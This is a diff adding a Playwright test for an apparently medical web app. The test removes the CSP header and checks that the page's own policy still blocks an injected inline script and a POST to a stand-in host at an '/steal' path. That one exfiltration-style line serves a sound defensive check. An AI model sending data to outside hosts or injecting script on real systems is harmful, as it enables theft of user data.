@@ -1,6 +1,6 @@
 import type { Page } from '@playwright/test';
 import { expect, test } from './fixtures';
-import { expectMainMenuFor, startApp, waitForSignInForm } from './support/app';
+import { expectMainMenuFor, signIn, startApp, waitForSignInForm } from './support/app';
 import { expectMenuReady, openDrawer, PASSWORD, signInToMenu } from './support/mainMenu';
 
 /** Every console line the page prints from now on. */
@@ -51,4 +51,44 @@ test('the console of a password reset names neither the texted code nor the pass
 
   expect(linesNaming(lines, code)).toEqual([]);
   expect(linesNaming(lines, PASSWORD)).toEqual([]);
+});
+
+test('with no policy header, as on the phone, the page\'s own policy still blocks inline script and other origins, and the app works', async ({ page }) => {
+  // The phone's local server sends no headers: take the reference server's away.
+  await page.route('**/*', async (route) => {
+    if (route.request().resourceType() !== 'document') return route.continue();
+    const response = await route.fetch();
+    const headers = { ...response.headers() };
+    delete headers['content-security-policy'];
+    await route.fulfill({ response, headers });
+  });
+  const violations: string[] = [];
+  page.on('console', (message) => {
+    if (/Content Security Policy/i.test(message.text())) violations.push(message.text());
+  });
+  await startApp(page);
+  await waitForSignInForm(page);
+  expect(violations).toEqual([]);
+
+  const outcome = await page.evaluate(async () => {
+    const blocked: string[] = [];
+    (window as unknown as { blocked: string[] }).blocked = blocked;
+    document.addEventListener('securitypolicyviolation', (event) => blocked.push(event.effectiveDirective));
+    const script = document.createElement('script');
+    script.textContent = 'window.inlineRan = true;';
+    document.head.append(script);
+    const elsewhere = await fetch('https://elsewhere.example/steal', { method: 'POST', body: 'x' }).then(
+      () => 'reached',
+      () => 'refused',
+    );
+    return { inlineRan: (window as unknown as { inlineRan?: boolean }).inlineRan === true, elsewhere };
+  });
+  expect(outcome).toEqual({ inlineRan: false, elsewhere: 'refused' });
+  await expect
+    .poll(() => page.evaluate(() => [...new Set((window as unknown as { blocked: string[] }).blocked)].sort()))
+    .toEqual(['connect-src', 'script-src-elem']);
+
+  // The app itself is unhindered: a sign-in reaches the main menu.
+  await signIn(page, 'DOCTOR1', PASSWORD);
+  await expectMenuReady(page, 'Dr. Samir Aoun');
 });
